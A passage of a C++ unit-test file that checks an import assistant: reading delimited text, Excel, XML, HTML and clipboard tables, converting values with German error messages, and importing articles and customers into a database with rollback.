#include "exchange/importassistent.h"
#include "exchange/importassistent_dbtest.h"
#include "exchange/importassistent_hilfen.h"

#include "exchange/exchange_instances.h"
#include "exchange/frm_importassistent.h"
#include "exchange/importzuordnungen.h"

#include "core/clock.h"
#include "core/data/dataset.h"
#include "core/rules/tabellenexport.h"
#include "core/exceptions.h"
#include "core/session.h"
#include "core/settingsstore.h"
#include "core/startup.h"
#include "support/rulesdb.h"

#include <QClipboard>
#include <QComboBox>
#include <QCoreApplication>
#include <QFile>
#include <QGuiApplication>
#include <QLineEdit>
#include <QListWidget>
#include <QMimeData>
#include <QSettings>
#include <QProcess>
#include <QPushButton>
#include <QSpinBox>
#include <QTableWidget>
#include <QTemporaryDir>

namespace {

QByteArray Fixture(const char* name) {
    QFile f(QStringLiteral(RV_IMPORTASSISTENT_DIR "/") + QLatin1String(name));
    EXPECT_TRUE(f.open(QIODevice::ReadOnly)) << name;
    return f.readAll();
}

using namespace importhilfen;

// ---- Reading sources ----

TEST(ImportassistentQuellen, DelimitedTextWithQuotesTitleRowAndCodePages) {
    TImportQuellOptionen o;
    o.Textbegrenzer = QLatin1Char('"');
    const TGelesen g = Lies("Nr;Name;Text\r\n"
                            "1;\"Schraube; verzinkt\";\"zwei\r\nZeilen mit \"\"Zitat\"\"\"\r\n"
                            "\r\n"
                            ";;\r\n"
                            "2;D\xfc"
                            "bel;\r\n",
                            TImportQuellformat::Csv, o);
    EXPECT_EQ(g.Spalten, (QStringList{"Nr", "Name", "Text"}));
    ASSERT_EQ(g.Zeilen.size(), 2);  // blank rows are left out
    EXPECT_EQ(g.Zeilen[0].Nummer, 2);
    // A line break inside a quoted text is kept as the file has it.
    EXPECT_EQ(g.Zeilen[0].Zellen, (QVariantList{"1", "Schraube; verzinkt", "zwei\r\nZeilen mit \"Zitat\""}));
    // The row after a quoted line break is numbered by the line it starts on.
    EXPECT_EQ(g.Zeilen[1].Nummer, 6);
    EXPECT_EQ(g.Zeilen[1].Zellen.at(1).toString(), QStringLiteral("Dübel"));

    // Without a text qualifier a quote is a character; without a title row the columns are numbered.
    o.Textbegrenzer = QChar();
    o.Titelzeile = false;
    const TGelesen roh = Lies("\xef\xbb\xbf\"a;b\";D\xc3\xbc\n", TImportQuellformat::Csv, o);
    EXPECT_EQ(roh.Spalten, (QStringList{"Feld1", "Feld2", "Feld3"}));
    ASSERT_EQ(roh.Zeilen.size(), 1);
    EXPECT_EQ(roh.Zeilen[0].Zellen, (QVariantList{"\"a", "b\"", "Dü"}));
    // A tab separates as any other character.
    o.Trennzeichen = QLatin1Char('\t');
    EXPECT_EQ(Lies("a b\tc\n", TImportQuellformat::Csv, o).Zeilen[0].Zellen, (QVariantList{"a b", "c"}));
}

TEST(ImportassistentQuellen, EveryFormatOfOneFileGivesTheSameValues) {
    struct Fall {
        const char* datei;
        TImportQuellformat format;
    } faelle[] = {{"artikel.csv", TImportQuellformat::Csv},
                  {"artikel.xml", TImportQuellformat::Xml},
                  {"artikel.xls", TImportQuellformat::Xls},
                  {"artikel.xlsx", TImportQuellformat::Xlsx},
                  {"artikel.html", TImportQuellformat::Html}};
    QList<QVariantMap> erwartet;
    for (const Fall& f : faelle) {
        const TGelesen g = Lies(Fixture(f.datei), f.format);
        ASSERT_EQ(g.Spalten, (QStringList{"Artikel", "Name_AR", "Preis1", "Lagerbestand", "HilfString1", "HilfDouble1", "Anlagedatum"}))
            << f.datei;
        QList<QVariantMap> werte;
        for (const TImportQuellzeile& z : g.Zeilen)
            werte << ImportWerte(z, NachNamen(g.Spalten), Artikeltypen());
        ASSERT_EQ(werte.size(), 3) << f.datei;
        EXPECT_EQ(werte[2].value("Name_AR").toString(), QStringLiteral("Dübel 8 mm")) << f.datei;
        EXPECT_DOUBLE_EQ(werte[2].value("Preis1").toDouble(), 1234.5) << f.datei;
        EXPECT_EQ(werte[2].value("Anlagedatum").toDateTime(), QDateTime(QDate(2024, 3, 15), QTime(10, 30))) << f.datei;
        EXPECT_TRUE(werte[1].value("Anlagedatum").isNull()) << f.datei;
        if (erwartet.isEmpty())
            erwartet = werte;
        else
            EXPECT_EQ(werte, erwartet) << f.datei;
    }
}

// A page as people save them: a heading, a script, a table with a header row, entities, nested tags, a cell
// with a line break and one with paragraphs, spans, a row left empty, a table inside a cell, a second table.
const QByteArray kSeite =
    "<html><head><title>Preisliste</title>\n"
    "<script>var t = '<table><tr><td>x</td></tr></table>';</script></head><body>\n"
    "<h1>Preisliste &amp; Lager</h1>\n"
    "<TABLE border=1>\n"
    " <thead><tr><th>Nr</th><th>Name</th><th>Preis &euro;</th><th>Text</th></tr></thead>\n"
    " <tbody>\n"
    " <tr><td>1</td><td><b>Schraube</b>\n   <i>M8 &amp; <span>Mutter</span></i></td><td>1,50</td><td>erste Zeile<BR>zweite   Zeile</td></tr>\n"
    " <tr><td>2<td>D&uuml;bel &lt;8&gt; &#8364;&#x20ac; &#150; AT&T &foo;<td>&nbsp;2,00 <td><p>Absatz eins</p><p>Absatz zwei</p></tr>\n"
    " <!-- <tr><td>kommentiert</td></tr> -->\n"
    " <tr><td colspan=2>3 + 4</td><td rowspan=\"2\">9,99</td><td>a</td></tr>\n"
    " <tr><td>5</td><td>Nagel</td><td>b</td></tr>\n"
    " <tr></tr>\n"
    " <tr><td>6</td><td>mit <table><tr><td>innen</td><td>1</td></tr><tr><td>zwei</td></tr></table> Tabelle</td></tr>\n"
    "</tbody></table>\n"
    "<table><tr><td>Summe</td><td>23</td></tr></table>\n"
    "</body></html>";

TEST(ImportassistentQuellen, AnHtmlTableIsReadAsTheBrowserShowsIt) {
    const TGelesen g = Lies(kSeite, TImportQuellformat::Html);
    EXPECT_EQ(g.Spalten, (QStringList{"Nr", "Name", "Preis €", "Text"}));
    ASSERT_EQ(g.Zeilen.size(), 5);
    // Each row is numbered by its place in the table, the header row being 1.
    QList<int> nummern;
    for (const TImportQuellzeile& z : g.Zeilen)
        nummern << z.Nummer;
    EXPECT_EQ(nummern, (QList<int>{2, 3, 4, 5, 7}));
    // Tags left out, blanks run together, a <br> a line break.
    EXPECT_EQ(g.Zeilen[0].Zellen, (QVariantList{"1", "Schraube M8 & Mutter", "1,50", "erste Zeile\nzweite Zeile"}));
    // Entities decoded (an unknown one and a bare "&" stay as written), cells a browser closes by the next
    // one, paragraphs on lines of their own.
    EXPECT_EQ(g.Zeilen[1].Zellen, (QVariantList{"2", QString::fromUtf8("Dübel <8> €€ – AT&T &foo;"), "2,00", "Absatz eins\nAbsatz zwei"}));
    // A cell spanning columns or rows leaves the places it covers empty, so the columns stay in line.
    EXPECT_EQ(g.Zeilen[2].Zellen, (QVariantList{"3 + 4", "", "9,99", "a"}));
    EXPECT_EQ(g.Zeilen[3].Zellen, (QVariantList{"5", "Nagel", "", "b"}));
    // A table inside a cell is part of the cell's text.
    EXPECT_EQ(g.Zeilen[4].Zellen, (QVariantList{"6", "mit\ninnen 1\nzwei\nTabelle"}));
    // The values convert as those of every other source.
    const QVariantMap w = ImportWerte(g.Zeilen[1], {{QStringLiteral("Preis1"), 2}}, Artikeltypen());
    EXPECT_DOUBLE_EQ(w.value(QStringLiteral("Preis1")).toDouble(), 2.0);
}

TEST(ImportassistentQuellen, OfAPageWithSeveralTablesTheOneChosenIsRead) {
    // The page holds three tables: the first, the one inside its cell, the sum below it.
    TImportQuellOptionen o;
    o.Tabelle = 3;
    o.Titelzeile = false;
    TGelesen g = Lies(kSeite, TImportQuellformat::Html, o);
    EXPECT_EQ(g.Spalten, (QStringList{"Feld1", "Feld2"}));
    ASSERT_EQ(g.Zeilen.size(), 1);
    EXPECT_EQ(g.Zeilen[0].Zellen, (QVariantList{"Summe", "23"}));
    o.Tabelle = 2;
    o.Titelzeile = true;
    g = Lies(kSeite, TImportQuellformat::Html, o);
    EXPECT_EQ(g.Spalten, (QStringList{"innen", "1"}));
    ASSERT_EQ(g.Zeilen.size(), 1);
    EXPECT_EQ(g.Zeilen[0].Zellen, (QVariantList{"zwei"}));
    // A table the page does not hold, or a page without any, is refused saying so.
    o.Tabelle = 4;
    EXPECT_EQ(Refusal([&] { Lies(kSeite, TImportQuellformat::Html, o); }), QStringLiteral("Die HTML-Seite enthält nur 3 Tabellen, nicht Tabelle 4."));
    EXPECT_EQ(Refusal([&] { Lies("<p>Keine Tabelle, nur <td>Text</td></p>", TImportQuellformat::Html); }),
              QStringLiteral("Die HTML-Seite enthält keine Tabelle."));
    // Tables nested deeper than any page needs are refused before they take the memory.
    EXPECT_EQ(Refusal([&] { Lies(QByteArray("<table><tr><td>").repeated(300), TImportQuellformat::Html); }),
              QStringLiteral("Die Tabellen der HTML-Seite stehen zu tief ineinander: höchstens 256."));
    // A file saved as .htm or .html is an HTML page.
    EXPECT_EQ(ImportQuellformatVonDatei(QStringLiteral("/tmp/Preise.HTM")), TImportQuellformat::Html);
    EXPECT_EQ(ImportQuellformatVonDatei(QStringLiteral("liste.html")), TImportQuellformat::Html);
}

TEST(ImportassistentQuellen, AnHtmlPageIsReadInTheCharsetItNames) {
    TImportQuellOptionen o;
    o.Titelzeile = false;
    auto zelle = [&](const QByteArray& bytes) { return Lies(bytes, TImportQuellformat::Html, o).Zeilen.value(0).Zellen.value(0).toString(); };
    auto seite = [](const QByteArray& kopf, const QByteArray& text) -> QByteArray { return kopf + "<table><tr><td>" + text + "</td></tr></table>"; };
    QByteArray utf16("\xff\xfe");
    const QString text = QStringLiteral("<table><tr><td>Dü€</td></tr></table>");
    utf16.append(reinterpret_cast<const char*>(text.utf16()), text.size() * 2);
    const struct {
        const char* fall;
        QByteArray bytes;
        QString zelle;
    } faelle[] = {
        {"named", seite("<meta http-equiv=\"Content-Type\" content=\"text/html; charset=windows-1252\">", "D\xfc\x80"), QStringLiteral("Dü€")},
        // Latin-1 and ASCII pages are read as Windows-1252, as browsers do.
        {"latin-1", seite("<meta charset='ISO-8859-1'>", "\x80"), QStringLiteral("€")},
        {"utf-8 named", seite("<meta charset=utf-8>", "D\xc3\xbc"), QStringLiteral("Dü")},
        // Without a charset: UTF-8 where the bytes are UTF-8, else Windows-1252.
        {"utf-8 bytes", seite("", "D\xc3\xbc"), QStringLiteral("Dü")},
        {"windows-1252 bytes", seite("", "D\xfc"), QStringLiteral("Dü")},
        // A byte order mark wins.
        {"utf-16 mark", utf16, QStringLiteral("Dü€")},
    };
    for (const auto& f : faelle)
        EXPECT_EQ(zelle(f.bytes), f.zelle) << f.fall << ": " << Refusal([&] { zelle(f.bytes); }).toStdString();
    EXPECT_EQ(Refusal([&] { zelle(seite("<meta charset=\"x-klingonisch\">", "x")); }),
              QStringLiteral("Die Zeichenkodierung „x-klingonisch“ der HTML-Datei kann nicht gelesen werden."));
}

TEST(ImportassistentQuellen, TheClipboardIsReadFromItsTableElseFromItsText) {
    auto lies = [](const TImportZwischenablage& inhalt, const TImportQuellOptionen& o = {}) {
        TGelesen g;
        LiesZwischenablage(inhalt, o, [&](const QStringList& s) { g.Spalten = s; }, [&](const TImportQuellzeile& z) { g.Zeilen << z; });
        return g;
    };
    // Cells copied from a spreadsheet: its HTML is read, not the text beside it.
    TImportZwischenablage kalkulation;
    kalkulation.Html = QStringLiteral("<meta charset=\"utf-8\"><table><tr><td>Artikel</td><td>Name_AR</td></tr>"
                                      "<tr><td>Z1</td><td>Zange &amp; Co</td></tr></table>");
    kalkulation.Text = QStringLiteral("falsch\tfalsch\n");
    TGelesen g = lies(kalkulation);
    EXPECT_EQ(g.Spalten, (QStringList{"Artikel", "Name_AR"}));
    ASSERT_EQ(g.Zeilen.size(), 1);
    EXPECT_EQ(g.Zeilen[0].Zellen, (QVariantList{"Z1", "Zange & Co"}));

    // Text only: tabs split the cells as spreadsheets copy them, a text with a line break in quotes, whatever
    // the form's separator says.
    TImportZwischenablage text;
    text.Html = QStringLiteral("<b>keine Tabelle</b>");
    text.Text = QStringLiteral("\nArtikel\tName_AR\r\nZ2\t\"Zange\nrot\"\r\nZ3\tZ;ange\r\n");
    g = lies(text);
    EXPECT_EQ(g.Spalten, (QStringList{"Artikel", "Name_AR"}));
    ASSERT_EQ(g.Zeilen.size(), 2);
    EXPECT_EQ(g.Zeilen[0].Zellen, (QVariantList{"Z2", "Zange\nrot"}));
    EXPECT_EQ(g.Zeilen[1].Zellen, (QVariantList{"Z3", "Z;ange"}));
    // A text without a tab is cut by the form's separator.
    text.Text = QStringLiteral("Artikel;Name_AR\nZ4;Zwinge\n");
    g = lies(text);
    ASSERT_EQ(g.Zeilen.size(), 1);
    EXPECT_EQ(g.Zeilen[0].Zellen, (QVariantList{"Z4", "Zwinge"}));
    EXPECT_EQ(Refusal([&] { lies(TImportZwischenablage{QString(), QStringLiteral(" \n")}); }),
              QStringLiteral("Die Zwischenablage enthält keine Tabelle und keinen Text."));
}

TEST(ImportassistentQuellen, ValuesThatDoNotFitTheirColumnAreRefusedNamingLineFieldAndColumn) {
    struct Fall {
        const char* access;
        const char* zelle;
        QVariant wert;            // accepted: the value
        const char* meldung;      // refused: the message
    } faelle[] = {
        {"Double", "1.234,50", 1234.5, nullptr},
        {"Double", "-3,25 €", -3.25, nullptr},
        {"Double", "12,x", {}, "Zeile 7, Feld 4 (Spalte): „12,x“ ist keine Zahl"},
        {"Long", "42", 42LL, nullptr},
        {"Long", "True", 1LL, nullptr},
        {"Long", "1,5", {}, "Zeile 7, Feld 4 (Spalte): „1,5“ ist keine ganze Zahl"},
        {"Date/Time", "15.03.2024 10:30", QDateTime(QDate(2024, 3, 15), QTime(10, 30)), nullptr},
        {"Date/Time", "31.02.2024", {}, "Zeile 7, Feld 4 (Spalte): „31.02.2024“ ist kein Datum"},
        {"Text(5)", "  kurz  ", QStringLiteral("kurz"), nullptr},
        {"Text(5)", "zu lang", {}, "Zeile 7, Feld 4 (Spalte): „zu lang“ ist länger als 5 Zeichen"},
    };
    for (const Fall& f : faelle) {
        const TImportQuellzeile z{7, {QVariant(), QVariant(), QVariant(), QString::fromUtf8(f.zelle)}};
        const QList<TImportZuordnung> zuordnung{{QStringLiteral("Spalte"), 3}};
        const QHash<QString, TImportZieltyp> typen{{QStringLiteral("Spalte"), ImportZieltypAusAccess(QLatin1String(f.access))}};
        if (f.meldung) {
            EXPECT_EQ(Refusal([&] { ImportWerte(z, zuordnung, typen); }), QString::fromUtf8(f.meldung)) << f.zelle;
        } else {
            EXPECT_EQ(ImportWerte(z, zuordnung, typen).value(QStringLiteral("Spalte")), f.wert) << f.zelle;
        }
    }
    // A workbook's serial date in a date column.
    const TImportQuellzeile serie{2, {45366.4375}};
    EXPECT_EQ(ImportWerte(serie, {{QStringLiteral("D"), 0}}, {{QStringLiteral("D"), ImportZieltypAusAccess(QStringLiteral("Date/Time"))}})
                  .value(QStringLiteral("D")),
              QVariant(QDateTime(QDate(2024, 3, 15), QTime(10, 30))));
}

TEST(ImportassistentQuellen, BrokenAndOversizedFilesAreRefusedWithAGermanMessage) {
    QByteArray xlsx = Fixture("artikel.xlsx");
    QByteArray xls = Fixture("artikel.xls");
    QByteArray felder = "a";
    for (int i = 0; i < 10000; ++i)
        felder += ";x";
    struct Fall {
        const char* name;
        QByteArray bytes;
        TImportQuellformat format;
        const char* anfang;
    } faelle[] = {
        {"truncated xlsx", xlsx.left(xlsx.size() / 2), TImportQuellformat::Xlsx, "Die Datei ist keine lesbare Excel-Arbeitsmappe (.xlsx)."},
        {"text as xlsx", "Artikel;Name\r\n", TImportQuellformat::Xlsx, "Die Datei ist keine lesbare Excel-Arbeitsmappe (.xlsx)."},
        {"truncated xls", xls.left(1500), TImportQuellformat::Xls, "Die Datei ist keine lesbare Excel-Arbeitsmappe (.xls"},
        {"binary as xls", QByteArray(4096, '\xff'), TImportQuellformat::Xls, "Die Datei ist keine lesbare Excel-Arbeitsmappe (.xls"},
        {"broken xml", "<Export><Spalten><Spalte Feld=\"A\"/></Spalten>\n<Zeile><Wert Feld=\"A\">1</Zeile>", TImportQuellformat::Xml,
         "Die XML-Datei ist in Zeile 2"},
        {"xml of another column", "<Export><Spalten><Spalte Feld=\"A\"/></Spalten><Zeile><Wert Feld=\"B\">1</Wert></Zeile></Export>",
         TImportQuellformat::Xml, "Die XML-Datei ist in Zeile 1, Spalte"},
        {"unclosed quote", "a;b\r\n1;\"offen\r\n2;3\r\n", TImportQuellformat::Csv, "Zeile 2, Feld 2: der Text wird bis zum Ende der Datei nicht geschlossen"},
        {"10,000 fields", felder, TImportQuellformat::Csv, "Zeile 1, Feld 1001: eine Zeile hat höchstens 1000 Felder"},
    };
    for (Fall& f : faelle) {
        TImportQuellOptionen o;
        o.Textbegrenzer = QLatin1Char('"');
        EXPECT_TRUE(Refusal([&] { Lies(f.bytes, f.format, o); }).startsWith(QString::fromUtf8(f.anfang))) << f.name << ": "
                                                                                                           << Refusal([&] { Lies(f.bytes, f.format, o); }).toStdString();
    }
    const QByteArray gross(kImportassistentMaxDatei + 1, 'a');
    EXPECT_EQ(Refusal([&] { Lies(gross, TImportQuellformat::Csv); }), QStringLiteral("Die Importdatei ist zu groß: höchstens 64 MB werden gelesen."));
}

// An Excel 97 sheet beyond 7 MB (14,000 remarks of 300 characters) needs more sectors of the compound file's
// allocation table than its header lists: libfreexl reads it whole, to its last row.
TEST(ImportassistentQuellen, ALargeExportedXlsSheetIsReadToItsLastRow) {
    QTemporaryDir ordner;
    constexpr int kZeilen = 14000;
    const QList<TExportSpalte> spalten{{QStringLiteral("Nr"), QStringLiteral("Nr"), TSpaltenart::Ganzzahl},
                                       {QStringLiteral("Text"), QStringLiteral("Text"), TSpaltenart::Text}};
    auto text = [](int i) { return QStringLiteral("Zeile %1 ").arg(i).leftJustified(300, QChar(0x00E4)); };
    const TExportQuelle quelle{[] { return kZeilen; },
                               [&](int z, const QString& feld) { return feld == QLatin1String("Nr") ? QVariant(z + 1) : QVariant(text(z + 1)); }};
    TExportOptionen o;
    o.Format = TExportFormat::Xls;
    o.Datei = ordner.filePath(QStringLiteral("gross.xls"));
    const QByteArray bytes = LiesDatei(ExportiereTabelle(spalten, quelle, o).Datei);
    EXPECT_GT(bytes.size(), 109 * 128 * 512);
    const TGelesen g = Lies(bytes, TImportQuellformat::Xls);
    EXPECT_EQ(g.Spalten, (QStringList{"Nr", "Text"}));
    ASSERT_EQ(g.Zeilen.size(), kZeilen);
    for (int z : {0, kZeilen / 2, kZeilen - 1}) {
        EXPECT_EQ(g.Zeilen.at(z).Zellen.value(0).toDouble(), z + 1);
        EXPECT_EQ(g.Zeilen.at(z).Zellen.value(1).toString(), text(z + 1));
    }
}

// ---- Writing, on every database ----

class ImportassistentDb : public ImportDbTest {
protected:
    void SetUp() override {
        ImportDbTest::SetUp();
        if (IsSkipped())
            return;
        // The template article's revenue accounts, which a new article takes over.
        TQuery(Db(), QStringLiteral("update Artikelstamm set ErloesKontoInland = '4000', ErloesKontoAusland = '4100', "
                                    "ErloesKontoEU = '4200' where Artikel = 'VORLAGE'"))
            .ExecSQL();
    }

    TImportassistentAuftrag Artikelauftrag(const char* fixture, TImportQuellformat format) {
        const QString d = home->file(QLatin1String(fixture));
        SchreibeDatei(d, Fixture(fixture));
        TImportassistentAuftrag a = ImportassistentAusSession(false);
        a.Datei = d;
        a.Format = format;
        a.Vorlageartikel = QStringLiteral("VORLAGE");
        a.Zuordnung = NachNamen({"Artikel", "Name_AR", "Preis1", "Lagerbestand", "HilfString1", "HilfDouble1", "Anlagedatum"});
        return a;
    }
    QVariant Wert(const QString& artikel, const QString& spalte) {
        TQuery q(Db(), QStringLiteral("select * from Artikelstamm where Artikel = :p"));
        q.Param(QStringLiteral("p"), artikel).Open();
        return q.IsEmpty() ? QVariant() : q.Field(spalte);
    }
    int Gruppe(const QString& name) {
        TQuery q(Db(), QStringLiteral("select Artikelgruppe from Artikelgruppen where Name_AG = :p"));
        q.Param(QStringLiteral("p"), name).Open();
        return q.IsEmpty() ? -1 : q.AsInteger(QStringLiteral("Artikelgruppe"));
    }

};

TEST_P(ImportassistentDb, ArticlesFromEveryFormatGetTheTemplatesDefaultsAndTheSaveRules) {
    struct Fall {
        const char* datei;
        TImportQuellformat format;
    } faelle[] = {{"artikel.csv", TImportQuellformat::Csv},
                  {"artikel.xml", TImportQuellformat::Xml},
                  {"artikel.xls", TImportQuellformat::Xls},
                  {"artikel.xlsx", TImportQuellformat::Xlsx},
                  {"artikel.html", TImportQuellformat::Html}};
    for (const Fall& f : faelle) {
        SCOPED_TRACE(f.datei);
        TQuery(Db(), QStringLiteral("delete from Artikelstamm where Artikel <> 'VORLAGE'")).ExecSQL();
        TQuery(Db(), QStringLiteral("delete from Artikelgruppen where Artikelgruppe <> 7")).ExecSQL();
        // An article of the file that exists already is not written.
        InsertRow(Db(), QStringLiteral("Artikelstamm"), {{"Artikel", "A101"}, {"Name_AR", "Alt"}, {"Artikelgruppe", 7}});
        const TImportassistentErgebnis e = ArtikelimportAssistent(Artikelauftrag(f.datei, f.format), Db());
        ASSERT_TRUE(e.Ausgefuehrt);
        EXPECT_EQ(e.Angefuegt, 2);
        EXPECT_EQ(e.Vorhanden, 1);
        EXPECT_EQ(Wert("A101", "Name_AR").toString(), QStringLiteral("Alt"));
        // A new group name creates the group once, the next free number, and files its articles under it.
        const int eisen = Gruppe(QStringLiteral("Eisenwaren"));
        EXPECT_EQ(eisen, 8);
        EXPECT_EQ(CountRows(Db(), QStringLiteral("Artikelgruppen")), 2);
        EXPECT_EQ(Wert("A100", "Artikelgruppe").toInt(), eisen);
        EXPECT_EQ(Wert("A102", "Artikelgruppe").toInt(), 7);  // the template's group
        // HilfDouble1 is added to the stock.
        EXPECT_DOUBLE_EQ(Wert("A100", "Lagerbestand").toDouble(), 15);
        EXPECT_DOUBLE_EQ(Wert("A102", "Lagerbestand").toDouble(), 5);
        EXPECT_DOUBLE_EQ(Wert("A102", "Preis1").toDouble(), 1234.5);
        EXPECT_EQ(Wert("A102", "Name_AR").toString(), QStringLiteral("Dübel 8 mm"));
        EXPECT_EQ(DateTimeFromVariant(Wert("A102", "Anlagedatum")), QDateTime(QDate(2024, 3, 15), QTime(10, 30)));
        EXPECT_EQ(Wert("A102", "ErloesKontoAusland").toString(), QStringLiteral("4100"));
        EXPECT_EQ(Wert("A102", "MWST").toInt(), 1);
        EXPECT_EQ(Wert("A102", "Subnummer").toString(), QString());
        EXPECT_EQ(Wert("A102", "Suchbegriff").toString(), QStringLiteral("Dübel 8 mm"));
        EXPECT_EQ(Wert("A102", "BenutzerSession").toString(), QStringLiteral("SITZUNG42"));
        EXPECT_EQ(Wert("A102", "Benutzer").toString(), QStringLiteral("tester"));
        EXPECT_EQ(Wert("A102", "Exportiert").toInt(), 0);
    }
    EXPECT_EQ(CountRows(Db(), QStringLiteral("Protokoll"), QStringLiteral("Aufzeichnung = 'Artikelimport ausgeführt'")), 5);
    EXPECT_TRUE(prompts->SawText(kMeldungImportBeendet));
}

TEST_P(ImportassistentDb, ABadValueRollsTheWholeFileBack) {
    QByteArray datei = "Artikel;Name_AR;HilfString1;Lagerbestand\r\n";
    for (int i = 1; i <= 9; ++i)
        datei += "B" + QByteArray::number(i) + ";Artikel;Neue Gruppe;" + (i == 6 ? "12,x" : "1") + "\r\n";
    const QString d = home->file(QStringLiteral("fehler.csv"));
    SchreibeDatei(d, datei);
    TImportassistentAuftrag a = ImportassistentAusSession(false);
    a.Datei = d;
    a.Vorlageartikel = QStringLiteral("VORLAGE");
    a.Zuordnung = NachNamen({"Artikel", "Name_AR", "HilfString1", "Lagerbestand"});
    const TImportassistentErgebnis e = ArtikelimportAssistent(a, Db());
    EXPECT_FALSE(e.Ausgefuehrt);
    // The title row is line 1: the sixth article stands in line 7.
    EXPECT_EQ(e.Fehler, (QStringList{QStringLiteral("Zeile 7, Feld 4 (Lagerbestand): „12,x“ ist keine Zahl"), QStringLiteral("Bei Zeile : 7")}));
    EXPECT_TRUE(prompts->SawText(QStringLiteral("Ein Fehler ist aufgetreten .Daten werden zurückgesetzt.")));
    EXPECT_TRUE(prompts->SawText(QStringLiteral("Zeile 7, Feld 4 (Lagerbestand): „12,x“ ist keine Zahl")));
    EXPECT_FALSE(prompts->SawText(kMeldungImportBeendet));
    EXPECT_EQ(CountRows(Db(), QStringLiteral("Artikelstamm")), 1);
    EXPECT_EQ(Gruppe(QStringLiteral("Neue Gruppe")), -1);
    EXPECT_EQ(CountRows(Db(), QStringLiteral("Protokoll"), QStringLiteral("Aufzeichnung = 'Artikelimport ausgeführt'")), 0);
}

#ifdef RV_IMPORT_HELFER
// An import killed (SIGKILL) after five of its ten rows, inside its transaction, leaves none of them; one left
// to finish leaves all ten.
TEST_P(ImportassistentDb, AKilledImportLeavesNoneOfItsRowsAndAFinishedOneAll) {
    QByteArray inhalt = "Artikel;Name_AR;Lagerbestand\r\n";
    for (int i = 1; i <= 10; ++i)
        inhalt += "K" + QByteArray::number(i) + ";Kaffee;" + QByteArray::number(i) + "\r\n";
    const QString d = home->file(QStringLiteral("abbruch.csv"));
    SchreibeDatei(d, inhalt);
    for (const bool halten : {true, false}) {
        SCOPED_TRACE(halten);
        QProcess helfer;
        helfer.start(QStringLiteral(RV_IMPORT_HELFER), tdb->ProcessArguments() << d << (halten ? QStringLiteral("halten") : QStringLiteral("durch")));
        ASSERT_TRUE(helfer.waitForStarted(10000));
        QByteArray gelesen;
        while (!gelesen.contains('\n') && helfer.waitForReadyRead(30000))
            gelesen += helfer.readAll();
        ASSERT_EQ(gelesen.trimmed(), halten ? QByteArray("HALT") : QByteArray("OK")) << helfer.readAllStandardError().toStdString();
        if (halten)
            helfer.kill();
        ASSERT_TRUE(helfer.waitForFinished(30000));
        EXPECT_EQ(CountRows(Db(), QStringLiteral("Artikelstamm"), QStringLiteral("Artikel like 'K%'")), halten ? 0 : 10);
    }
}
#endif

TEST_P(ImportassistentDb, ImportsThatMustNotStart) {
    struct Fall {
        const char* name;
        std::function<void(TImportassistentAuftrag&)> setze;
        bool kunden;
        const char* meldung;
    } faelle[] = {
        {"no template", [](TImportassistentAuftrag& a) { a.Vorlageartikel = QStringLiteral("FEHLT"); }, false,
         "Sie haben keinen Vorlageartikel angegeben!"},
        {"no article right", [](TImportassistentAuftrag& a) { a.Recht = false; }, false,
         "Sie haben nicht die Berechtigung um Artikeldaten zu ändern!"},
        // Asked to make customer 0 first, the owner says no.
        {"no customer 0", [](TImportassistentAuftrag&) {}, true, "Soll der Kunde 0 „Einmalkunden Erfassung“ jetzt angelegt werden?"},
    };
    for (const Fall& f : faelle) {
        prompts->seen.clear();
        if (f.kunden)
            prompts->Expect(QStringLiteral("den diese Firma noch nicht hat"), mrNo);
        TImportassistentAuftrag a = Artikelauftrag("artikel.csv", TImportQuellformat::Csv);
        f.setze(a);
        const TImportassistentErgebnis e = f.kunden ? KundenimportAssistent(a, Db()) : ArtikelimportAssistent(a, Db());
        EXPECT_FALSE(e.Ausgefuehrt) << f.name;
        EXPECT_TRUE(prompts->SawText(QString::fromUtf8(f.meldung))) << f.name;
        EXPECT_EQ(CountRows(Db(), QStringLiteral("Artikelstamm")), 1) << f.name;
        EXPECT_EQ(CountRows(Db(), QStringLiteral("Kundenstamm")), 0) << f.name;
    }
}

// A new firm has no customer 0 before its first sale: the customer import says it needs it as its template and
// makes it when the owner agrees (lowest group and country), then imports with it.
TEST_P(ImportassistentDb, ANewFirmsFirstCustomerImportMakesCustomer0WhenAgreed) {
    InsertRow(Db(), QStringLiteral("Kundengruppen"), {{"Kundengruppe", 4}, {"Name_KG", "Stammkunden"}});
    InsertRow(Db(), QStringLiteral("Laender"), {{"Land", 40}, {"Name_LA", "Österreich"}});
    const QString d = home->file(QStringLiteral("kunden.csv"));
    SchreibeDatei(d, "Name;Ort\r\nHuber Anna;Wien\r\n");
    TImportassistentAuftrag a = ImportassistentAusSession(true);
    a.Datei = d;
    a.Zuordnung = {{"Name_KU", 0}, {"Ort", 1}};
    a.KundeAuto = true;
    prompts->Expect(QStringLiteral("Soll der Kunde 0 „Einmalkunden Erfassung“ jetzt angelegt werden?"), mrYes);
    const TImportassistentErgebnis e = KundenimportAssistent(a, Db());
    ASSERT_TRUE(e.Ausgefuehrt) << e.Fehler.join(QLatin1Char(' ')).toStdString();
    EXPECT_EQ(prompts->Remaining(), 0);
    TQuery null(Db(), QStringLiteral("select Name_KU, Kundengruppe, Land from Kundenstamm where Firma = 1 and Kunde = 0"));
    null.Open();
    ASSERT_FALSE(null.IsEmpty());
    EXPECT_EQ(null.AsString(QStringLiteral("Name_KU")), QStringLiteral("Einmalkunden Erfassung"));
    TQuery neu(Db(), QStringLiteral("select Kunde, Kundengruppe, Land from Kundenstamm where Firma = 1 and Name_KU = 'Huber Anna'"));
    neu.Open();
    ASSERT_FALSE(neu.IsEmpty());
    EXPECT_EQ(neu.AsInteger(QStringLiteral("Kunde")), 1);
    EXPECT_EQ(neu.AsInteger(QStringLiteral("Kundengruppe")), 4);
    EXPECT_EQ(neu.AsInteger(QStringLiteral("Land")), 40);
    EXPECT_TRUE(prompts->SawText(kMeldungImportBeendet));
}

TEST_P(ImportassistentDb, CustomersAreNumberedAfterTheHighestAndAreTheirOwnRecipients) {
    InsertRow(Db(), QStringLiteral("Kundenstamm"), {{"Firma", 1}, {"Kunde", 0}, {"Name_KU", "Vorlage"}, {"Kundengruppe", 3}, {"Land", 40}});
    InsertRow(Db(), QStringLiteral("Kundenstamm"), {{"Firma", 1}, {"Kunde", 1000}, {"Name_KU", "Bestand"}});
    InsertRow(Db(), QStringLiteral("Kundenstamm"), {{"Firma", 2}, {"Kunde", 5000}, {"Name_KU", "Andere Firma"}});
    const QString d = home->file(QStringLiteral("kunden.csv"));
